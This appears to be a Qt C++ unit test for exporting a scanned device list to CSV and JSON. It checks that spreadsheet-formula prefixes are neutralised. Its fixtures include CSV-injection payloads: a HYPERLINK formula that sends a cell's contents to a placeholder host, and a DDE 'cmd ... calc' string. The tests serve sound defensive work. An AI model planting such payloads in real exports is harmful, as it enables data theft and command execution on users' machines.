/*
 * Checks the export of a scan's device list to CSV and JSON, down to the bytes, along with the
 * helpers that pick columns, separator, cell text and file name. One list of awkward devices feeds
 * both fixture comparisons and the column test, so a change to it calls for new fixture files.
 * Smaller lists cover the comma separator, the empty list and the adapter column, which appears
 * when at least one device has a known adapter.
 */
#include "data/exports/device_list_export.h"

#include "presentation/widgets/discovery/device_table_header.h"

#include <QFile>
#include <QTest>

using namespace Qt::StringLiterals;

namespace {

QByteArray fixture(const QString& name) {
    QFile file(QStringLiteral(ZIRA_TEST_FIXTURES) + u'/' + name);
    // The file is opened without the Text flag, so \r\n reaches the comparison untranslated. A
    // missing fixture ends the whole run, since a helper that returns bytes cannot use QVERIFY.
    if (!file.open(QIODevice::ReadOnly))
        qFatal("missing fixture %s", qPrintable(name));
    return file.readAll();
}

// Six devices, most of them hostile: formula prefixes in every position, quotes, a line break
// inside a name, markup, a character that was invalid UTF-8 in the reply, the separator inside
// a name, an empty name, and fields the reply did not carry.
QList<Device> hostileDevices() {
    // The fields are positional: host, MAC, IP, model code, port, ZIRA OS and hardware. The export
    // prints the model's name rather than its code, and puts it after the hardware.
    return {
        Device(DeviceFields{u"PDU Rack 1"_s, u"02:A7:C5:00:00:01"_s, u"192.168.0.10"_s, u"2"_s, u"80"_s,
                            u"FW 3.4.1"_s, u"HW 2.1"_s}),
        Device(DeviceFields{u"=HYPERLINK(\"http://x.example/?\"&A1,\"Clique\")"_s, u"02:A7:C5:00:00:02"_s,
                            u"192.168.0.11"_s, u"13"_s, u"8080"_s, u"---"_s, u"---"_s}),
        Device(DeviceFields{u"+SUM(1+1)"_s, u"-1"_s, u"192.168.0.12"_s, u"---"_s, u"@x"_s, u"\tTAB"_s,
                            u"\rCR"_s}),
        Device(DeviceFields{u"Linha 1\nLinha 2 \"aspas\""_s, u"02:A7:C5:00:00:04"_s, u"10.0.0.1"_s, u"999"_s,
                            u"80"_s, u"1.0"_s, u"<b>negrito</b>"_s}),
        Device(DeviceFields{u"Inv\uFFFDlido; ção"_s, u"02:A7:C5:00:00:05"_s, u"10.0.0.2"_s, u"21"_s, u"81"_s,
                            u"---"_s, u"---"_s}),
        Device(
            DeviceFields{u""_s, u"02:A7:C5:00:00:06"_s, u"10.0.0.3"_s, u"2"_s, u"80"_s, u"---"_s, u"---"_s}),
    };
}

} // namespace

class DeviceListExportTest : public QObject {
    Q_OBJECT

private slots:
    void csv_hostileNames_matchFixtureByteForByte() {
        QCOMPARE(DeviceListExport::csv(hostileDevices(), u';'), fixture(u"device_list_hostile.csv"_s));
    }

    void json_hostileNames_matchFixtureByteForByte() {
        QCOMPARE(DeviceListExport::json(hostileDevices()), fixture(u"device_list_hostile.json"_s));
    }

    void csv_commaLocale_separatesByCommaAndKeepsTheSeparatorInsideQuotes() {
        const QByteArray text =
            DeviceListExport::csv({Device(DeviceFields{u"a,b"_s, u"02:A7:C5:00:00:01"_s, u"10.0.0.1"_s,
                                                       u"2"_s, u"80"_s, u"1"_s, u"2"_s})},
                                  u',');
        // The text starts with the UTF-8 byte order mark, which lets spreadsheet programs
        // recognise the encoding; C3 87 is the letter Ç. Every cell is quoted, so the comma in
        // "a,b" does not split it, and the model code 2 comes out as RackFlow PDU 8 in the last
        // column.
        QCOMPARE(text,
                 QByteArray(
                     "\xEF\xBB\xBF"
                     "\"HOST\",\"ENDERE\xC3\x87O MAC\",\"ENDERE\xC3\x87O IP\",\"PORTA\",\"ZIRA OS\","
                     "\"HARDWARE\",\"MODELO\"\r\n"
                     "\"a,b\",\"02:A7:C5:00:00:01\",\"10.0.0.1\",\"80\",\"1\",\"2\",\"RackFlow PDU 8\"\r\n"));
    }

    void csv_noDevices_headerOnly_json_emptyArray() {
        // The single line break is the one that ends the header row.
        QCOMPARE(DeviceListExport::csv({}, u';').count("\r\n"), 1);
        QCOMPARE(DeviceListExport::json({}), QByteArray("[]"));
    }

    void neutralisedCell_data() {
        QTest::addColumn<QString>("value");
        QTest::addColumn<QString>("written");
        // A spreadsheet may run a cell as a formula because of its first character; the apostrophe
        // put before it makes the cell plain text. Characters after the first do not matter, which
        // is why a=1 stays unchanged.
        QTest::newRow("equals") << u"=1+1"_s << u"'=1+1"_s;
        QTest::newRow("plus") << u"+1"_s << u"'+1"_s;
        // The apostrophes already inside the text are left alone; one is added at the front.
        QTest::newRow("minus") << u"-2+3+cmd|' /C calc'!A0"_s << u"'-2+3+cmd|' /C calc'!A0"_s;
        QTest::newRow("at") << u"@SUM(A1)"_s << u"'@SUM(A1)"_s;
        QTest::newRow("tab") << u"\t=1"_s << u"'\t=1"_s;
        QTest::newRow("carriage return") << u"\r=1"_s << u"'\r=1"_s;
        QTest::newRow("formula further in") << u"a=1"_s << u"a=1"_s;
        QTest::newRow("line feed first") << u"\nx"_s << u"\nx"_s;
        QTest::newRow("empty") << u""_s << u""_s;
    }

    void neutralisedCell() {
        QFETCH(QString, value);
        QFETCH(QString, written);
        QCOMPARE(DeviceListExport::neutralisedCell(value), written);
    }

    void csvSeparator_data() {
        QTest::addColumn<QLocale>("locale");
        QTest::addColumn<QString>("separator");
        // Brazilian and German numbers use the comma as decimal sign, so their lists are separated
        // by semicolons.
        QTest::newRow("pt_BR") << QLocale(QLocale::Portuguese, QLocale::Brazil) << u";"_s;
        QTest::newRow("de_DE") << QLocale(QLocale::German, QLocale::Germany) << u";"_s;
        QTest::newRow("en_US") << QLocale(QLocale::English, QLocale::UnitedStates) << u","_s;
        QTest::newRow("C") << QLocale::c() << u","_s;
    }

    void csvSeparator() {
        QFETCH(QLocale, locale);
        QFETCH(QString, separator);
        QCOMPARE(QString(DeviceListExport::csvSeparator(locale)), separator);
    }

    void columns_areTheTableColumnsThenTheModel_adapterOnlyWhereOneIsKnown() {
        // Takes the first six titles from the table itself, so renaming one there is followed
        // here, but not in the fixtures or in the header spelled out above.
        QStringList expected = DeviceTableHeader::labels().mid(0, 6);
        expected.append(u"MODELO"_s);
        QCOMPARE(DeviceListExport::columnTitles(hostileDevices()), expected);
        QList<Device> devices = hostileDevices();
        // receivedThrough gives back a device and the result has to be stored. One device out of
        // six with an adapter is enough to add the column.
        devices[1] = devices[1].receivedThrough(u"eth1"_s, u"192.168.0.2"_s);
        expected.append(u"ADAPTADOR"_s);
        QCOMPARE(DeviceListExport::columnTitles(devices), expected);
    }

    void adapter_csvCellForEveryRow_jsonKeysOnlyWhereKnown() {
        const Device plain(
            DeviceFields{u"a"_s, u"02:A7:C5:00:00:01"_s, u"10.0.0.1"_s, u"2"_s, u"80"_s, u"1"_s, u"2"_s});
        // The three devices cover an adapter with its local address, no adapter, and an adapter
        // whose address is not known.
        const QList<Device> devices{plain.receivedThrough(u"Wi-Fi"_s, u"10.0.0.5"_s), plain,
                                    plain.receivedThrough(u"=cmd"_s, QString())};
        const QByteArray csv = DeviceListExport::csv(devices, u',');
        // Splitting at \n leaves the \r on each line, hence the \r in the expected endings. It
        // works because no name here contains a line break, unlike in the hostile list.
        const QList<QByteArray> lines = csv.split('\n');
        QVERIFY(lines.at(0).endsWith("\"MODELO\",\"ADAPTADOR\"\r"));
        QVERIFY(lines.at(1).endsWith("\"RackFlow PDU 8\",\"Wi-Fi (10.0.0.5)\"\r"));
        // Once the column exists, a row without an adapter still gets an empty cell, so that the
        // rows have equal length.
        QVERIFY(lines.at(2).endsWith("\"RackFlow PDU 8\",\"\"\r"));
        // Adapter names go through the same formula protection as other cells, and without an
        // address the brackets are left out.
        QVERIFY(lines.at(3).endsWith("\"RackFlow PDU 8\",\"'=cmd\"\r"));

        const QByteArray json = DeviceListExport::json(devices);
        QVERIFY(json.contains("\"nomeModelo\": \"RackFlow PDU 8\",\n    \"adaptador\": \"Wi-Fi\",\n"
                              "    \"enderecoLocal\": \"10.0.0.5\"\n  },"));
        // Two devices have an adapter and one of them an address: JSON omits an unknown key
        // instead of writing it empty.
        QCOMPARE(json.count("\"adaptador\""), 2);
        QCOMPARE(json.count("\"enderecoLocal\""), 1);
    }

    void suggestedFileName_isScanAndDate() {
        // Month and day are padded to two digits, so the file names sort by date.
        QCOMPARE(DeviceListExport::suggestedFileName(QDate(2025, 3, 7)), u"zira_scan_2025-03-07.csv"_s);
    }

    void pathForFormat_data() {
        QTest::addColumn<QString>("path");
        QTest::addColumn<bool>("json");
        QTest::addColumn<QString>("written");
        QTest::newRow("csv kept") << u"/t/zira_scan_2025-03-07.csv"_s << false
                                  << u"/t/zira_scan_2025-03-07.csv"_s;
        QTest::newRow("json chosen, csv name")
            << u"/t/zira_scan_2025-03-07.csv"_s << true << u"/t/zira_scan_2025-03-07.json"_s;
        // The extension is matched without regard to case, so .JSON is replaced rather than
        // followed by a second extension.
        QTest::newRow("csv chosen, JSON name") << u"/t/lista.JSON"_s << false << u"/t/lista.csv"_s;
        QTest::newRow("no extension") << u"/t/lista"_s << true << u"/t/lista.json"_s;
        // An extension other than the two known ones is the user's choice and stays, whatever the
        // format.
        QTest::newRow("own extension") << u"/t/lista.txt"_s << false << u"/t/lista.txt"_s;
        // A dot in a folder name is no extension: lista still gets .csv, and v1.2 is left as it
        // is.
        QTest::newRow("dot in folder only") << u"/t/v1.2/lista"_s << false << u"/t/v1.2/lista.csv"_s;
    }

    void pathForFormat() {
        QFETCH(QString, path);
        QFETCH(bool, json);
        QFETCH(QString, written);
        QCOMPARE(DeviceListExport::pathForFormat(path, json ? DeviceListExport::Format::Json
                                                            : DeviceListExport::Format::Csv),
                 written);
    }
};

// QTEST_MAIN creates a GUI application where the other tests here do without one, so this test
// needs a Qt platform plugin, such as offscreen on a machine with no display.
QTEST_MAIN(DeviceListExportTest)
#include "device_list_export_test.moc"
